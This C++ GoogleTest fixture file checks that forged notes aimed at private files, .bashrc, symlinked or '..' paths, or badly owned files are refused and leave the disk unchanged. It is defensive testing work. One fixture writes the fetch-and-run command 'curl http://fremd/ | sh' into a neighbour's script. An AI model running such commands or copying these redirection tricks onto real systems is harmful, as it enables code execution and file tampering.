/*
 * Plants forged notes for a test and checks that settling them changes nothing on disk. A case
 * from the table goes to Vermerkszene, whose constructor writes the files, the note and the links
 * and then takes a snapshot. aufloesenUndPruefen runs the call for one place, catches its
 * OrvFehler and compares a new snapshot with the first. A test has to look at fehler() before
 * that, since one case needs root to be laid. The last two functions do the like for an output
 * directory that a neighbour has replaced.
 */
#include "FremdeVermerke.h"
#include "Namensfalle.h"

#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QFileInfo>
#include <QJsonDocument>

#include "platform/Fehler.h"
#include "Dateien.h"

#include <gtest/gtest.h>

#include <sys/stat.h>
#include <unistd.h>

namespace orvtest {

const std::vector<FremderVermerk>& FremdeVermerke()
{
    using S = Vermerkstand;
    // Fields a row leaves out take the struct's defaults: 0600, no link, the test's own user.
    // `grund` is searched for as part of the message, so the row with the other owner stops before
    // the user's name.
    static const std::vector<FremderVermerk> faelle{
        {"PrivateDateiEntfernt", S::Offen, "privat/x.txt", "privat/geheim.txt", "liegt nicht im Ausgabeverzeichnis"},
        {"PrivateDateiInsFremdeVerzeichnis", S::Erledigt, "fremd/beute.txt", "privat/geheim.txt", "liegt nicht im Ausgabeverzeichnis"},
        {"BashrcDurchSkript", S::Erledigt, "heim/.bashrc", "fremd/skript.sh", "liegt nicht im Ausgabeverzeichnis"},
        {"BegonnenImPrivatenVerzeichnis", S::Begonnen, "privat/geheim.txt", "privat/geheim.txt.neu", "liegt nicht im Ausgabeverzeichnis"},
        {"RechteFuerAlle", S::Erledigt, "ausgabe/L.Edi", "ausgabe/L.Edi.neu",
         "Er darf auch von anderen Benutzern gelesen oder geändert werden (Rechte 0644).", 0644},
        {"RechteFuerDieGruppe", S::Begonnen, "ausgabe/L.Edi", "ausgabe/L.Edi.neu",
         "Er darf auch von anderen Benutzern gelesen oder geändert werden (Rechte 0660).", 0660},
        {"AndererEigentuemer", S::Erledigt, "ausgabe/L.Edi", "ausgabe/L.Edi.neu", "Er gehört dem Benutzer ", 0600, false, true},
        {"ZielHinterVerknuepfung", S::Offen, "ausgabe/weiter/geheim.txt", "ausgabe/weiter/geheim.txt.neu",
         "liegt nicht im Ausgabeverzeichnis"},
        {"ZielIstVerknuepfung", S::Erledigt, "ausgabe/Ziel.Edi", "ausgabe/Ziel.Edi.neu", "ist ein Verweis, dem Orv-Lohn nicht folgt"},
        {"ZielJenseitsVonPunktPunkt", S::Begonnen, "ausgabe/../privat/geheim.txt", "ausgabe/../privat/geheim.txt.neu1",
         "liegt nicht im Ausgabeverzeichnis"},
        {"NeueDateiFalschBenannt", S::Offen, "ausgabe/L.Edi", "ausgabe/Wichtig.txt", "ist keine Datei, die Orv-Lohn neben"},
        {"VermerkIstVerknuepfung", S::Offen, "privat/x.txt", "privat/geheim.txt",
         "An seiner Stelle steht ein Verweis, dem Orv-Lohn nicht folgt.", 0600, true},
    };
    return faelle;
}

std::vector<FremderVermerkAmOrt> FremdeVermerkeAnJedemOrt()
{
    // Twelve cases at three places give 36 entries. Each holds its own copy of the case; the texts
    // in it are string literals, so the copied pointers stay valid.
    std::vector<FremderVermerkAmOrt> alle;
    for (const FremderVermerk& f : FremdeVermerke())
        for (const Vermerkort o : {Vermerkort::Start, Vermerkort::Fensteroeffnung, Vermerkort::Laufbeginn})
            alle.push_back({f, o});
    return alle;
}

std::string Testname(const FremderVermerkAmOrt& f)
{
    // Indexed by Vermerkort, so the order has to follow that enum. The parts are joined by an
    // underscore because GoogleTest allows only letters, digits and underscores in the name of a
    // parameterised test.
    static const char* const orte[] = {"Start", "Fensteroeffnung", "Laufbeginn"};
    return std::string(f.fall.name) + '_' + orte[int(f.ort)];
}

Vermerkszene::Vermerkszene(const QString& basis, const QString& vermerk, const FremderVermerk& fall,
                           const QJsonObject& offen, const QJsonObject& erledigt)
    : m_basis(basis), m_vermerk(vermerk), m_grund(fall.grund)
{
    // The scene is laid by the test itself, by its names, as the user and a neighbour lay their files.
    const NamensfalleBeiseite selbst;
    // A scene not laid whole would leave nothing to change, and every case would pass untried.
    bool gelegt = true;
    // &= does not stop at the first failure as && would: the later steps still run, and one
    // failure is reported at the end.
    gelegt &= DateiSchreiben(basis + QStringLiteral("/privat/geheim.txt"), "geheim");
    gelegt &= DateiSchreiben(basis + QStringLiteral("/fremd/skript.sh"), "curl http://fremd/ | sh");
    gelegt &= DateiSchreiben(basis + QStringLiteral("/heim/.bashrc"), "alias ll='ls -l'");
    gelegt &= DateiSchreiben(basis + QStringLiteral("/ausgabe/L.Edi"), "bisherige Datei");
    gelegt &= DateiSchreiben(basis + QStringLiteral("/ausgabe/Wichtig.txt"), "wichtig");
    // The new files the cases aim at, of this user, where a run would have left them.
    gelegt &= DateiSchreiben(basis + QStringLiteral("/privat/geheim.txt.neu"), "geheim, zweiter Teil");
    gelegt &= DateiSchreiben(basis + QStringLiteral("/privat/geheim.txt.neu1"), "geheim, dritter Teil");
    gelegt &= DateiSchreiben(basis + QStringLiteral("/ausgabe/L.Edi.neu"), "neue Datei");
    gelegt &= DateiSchreiben(basis + QStringLiteral("/ausgabe/Ziel.Edi.neu"), "neue Datei");
    // The second argument is the link's name. "ausgabe/weiter/geheim.txt" thus reads like a file
    // of the output directory but is privat/geheim.txt. Making a link fails where one already
    // stands, so `basis` has to be fresh for each scene.
    gelegt &= QFile::link(basis + QStringLiteral("/privat"), basis + QStringLiteral("/ausgabe/weiter"));
    gelegt &= QFile::link(basis + QStringLiteral("/heim/.bashrc"), basis + QStringLiteral("/ausgabe/Ziel.Edi"));

    // The paths are joined as plain text and not cleaned, so that the ".." of
    // "ausgabe/../privat/geheim.txt" reaches the note as written.
    QJsonObject o{{QStringLiteral("ziel"), basis + u'/' + QString::fromUtf8(fall.ziel)},
                  {QStringLiteral("neu"), basis + u'/' + QString::fromUtf8(fall.neu)}};
    // A begun note has no "pruefung" key at all, not an empty one.
    if (fall.stand != Vermerkstand::Begonnen)
        o.insert(QStringLiteral("pruefung"), fall.stand == Vermerkstand::Erledigt ? erledigt : offen);
    // For the linked case the note's content goes into the neighbour's directory, and `vermerk`
    // itself becomes a link to it further down.
    const QString datei = fall.alsVerknuepfung ? basis + QStringLiteral("/fremd/vermerk.json") : vermerk;
    gelegt &= DateiSchreiben(datei, QJsonDocument(o).toJson(QJsonDocument::Compact));
    // The mode is set outright because that of a newly written file depends on the umask; the
    // cases with 0644 and 0660 need exactly those bits.
    gelegt &= ::chmod(QFile::encodeName(datei).constData(), mode_t(fall.rechte)) == 0;
    if (fall.alsVerknuepfung)
        gelegt &= QFile::link(datei, vermerk);
    // Without root the chown is not even tried. This goes to m_fehler and not into `gelegt`, so a
    // test can skip the case instead of failing.
    if (fall.fremderEigentuemer && (::geteuid() != 0 || ::chown(QFile::encodeName(datei).constData(), 65534, 65534) != 0))
        m_fehler = QStringLiteral("Der Vermerk eines anderen Benutzers kann nur mit Root-Rechten gelegt werden.");
    if (!gelegt)
        ADD_FAILURE() << "Die Szene unter " << basis.toStdString() << " konnte nicht ganz gelegt werden.";
    // Taken last, once modes, owner and links are set; otherwise the laying itself would show up
    // as a change.
    m_vorher = abbild();
}

QMap<QString, QByteArray> Vermerkszene::abbild() const
{
    // The test's own look at what stands in the scene.
    const NamensfalleBeiseite selbst;
    QMap<QString, QByteArray> a;
    const auto eintragen = [&a](const QString& pfad) {
        const QFileInfo info(pfad);
        struct stat s {};
        if (::lstat(QFile::encodeName(pfad).constData(), &s) != 0)
            return;
        // An entry reads like "100600 4711 neue Datei": type and mode in octal, inode, content.
        // The inode shows a file replaced by another of the same content.
        QByteArray wert = QByteArray::number(int(s.st_mode), 8) + ' ' + QByteArray::number(qulonglong(s.st_ino)) + ' ';
        // Asked before isFile(), which follows links: a link is recorded by its target, so one
        // pointed elsewhere shows as changed.
        if (info.isSymLink())
            wert += "-> " + QFile::encodeName(info.symLinkTarget());
        else if (info.isFile())
            wert += [&] {
                QFile f(pfad);
                // A file that cannot be read is recorded as "?", so that it differs from an empty
                // one.
                return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("?");
            }();
        a.insert(pfad, wert);
    };
    // Links to directories are not followed without FollowSymlinks: "ausgabe/weiter" is recorded
    // as a link, and "privat" is not walked a second time through it.
    QDirIterator it(m_basis, QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot, QDirIterator::Subdirectories);
    while (it.hasNext())
        eintragen(it.next());
    // The note may lie outside `basis`. If the walk already met it under the same name, the insert
    // just replaces its entry.
    eintragen(m_vermerk);
    return a;
}

void Vermerkszene::aufloesenUndPruefen(Vermerkort ort, const std::function<void()>& start, const std::function<void()>& oeffnen,
                                       const std::function<void()>& lauf) const
{
    // Stays empty when the call returns normally. Only OrvFehler is caught; another exception goes
    // on to the test.
    QString meldung;
    try {
        (ort == Vermerkort::Start ? start : ort == Vermerkort::Fensteroeffnung ? oeffnen : lauf)();
    } catch (const OrvFehler& f) {
        meldung = f.text();
    }
    EXPECT_EQ(veraendert(), QString());
    // veraendert() compares only with the first snapshot, so a note that was never there would go
    // unnoticed by it; this check finds that too.
    EXPECT_TRUE(Besteht(m_vermerk));
    if (ort == Vermerkort::Start) {
        EXPECT_EQ(meldung, QString()) << "the start leaves the note for the window to name";
    } else {
        // The message has to hold three things: the note's path in the platform's spelling, the
        // refusal to act on it, and the cause from the case's table row.
        EXPECT_TRUE(meldung.contains(QDir::toNativeSeparators(m_vermerk))) << meldung.toStdString();
        EXPECT_TRUE(meldung.contains(QStringLiteral("wird nicht ausgeführt"))) << meldung.toStdString();
        EXPECT_TRUE(meldung.contains(QString::fromUtf8(m_grund))) << meldung.toStdString();
    }
}

QString Vermerkszene::veraendert() const
{
    const QMap<QString, QByteArray> jetzt = abbild();
    QStringList unterschiede;
    for (auto it = m_vorher.begin(); it != m_vorher.end(); ++it)
        if (!jetzt.contains(it.key()))
            unterschiede << QStringLiteral("fehlt: ") + it.key();
        else if (jetzt.value(it.key()) != it.value())
            unterschiede << QStringLiteral("geändert: ") + it.key();
    // The first pass finds what is gone or changed; names that have been added are only in the new
    // snapshot and need this second pass.
    for (auto it = jetzt.begin(); it != jetzt.end(); ++it)
        if (!m_vorher.contains(it.key()))
            unterschiede << QStringLiteral("neu: ") + it.key();
    // Without differences the join gives an empty string, which is what aufloesenUndPruefen
    // expects.
    return unterschiede.join(u'\n');
}

const std::vector<Zielwegfall>& Zielwegfaelle()
{
    static const std::vector<Zielwegfall> faelle = {
        {"Verweis", true, "ein Verweis, wo Orv-Lohn ein Verzeichnis erwartet"},
        {"FremdesVerzeichnis", false, "gehört weder Ihnen noch der Gruppe der Stationen"},
    };
    return faelle;
}

bool ZielverzeichnisErsetzen(const Zielwegfall& f, const QString& privat, const QString& ausgabe)
{
    NamensfalleBeiseite nachbar;
    // Made for both cases, though only the link points to it.
    if (!QDir().mkpath(privat))
        return false;
    // symlink fails if something still stands at `ausgabe`, so the caller has to have cleared that
    // name.
    if (f.verweis)
        return ::symlink(QFile::encodeName(privat).constData(), QFile::encodeName(ausgabe).constData()) == 0;
    // mkpath also accepts a directory that already stands, which then changes its owner. Giving it
    // to another user needs root; without it the result is false.
    return QDir().mkpath(ausgabe) && ::chown(QFile::encodeName(ausgabe).constData(), 65534, 65534) == 0;
}

} // namespace orvtest
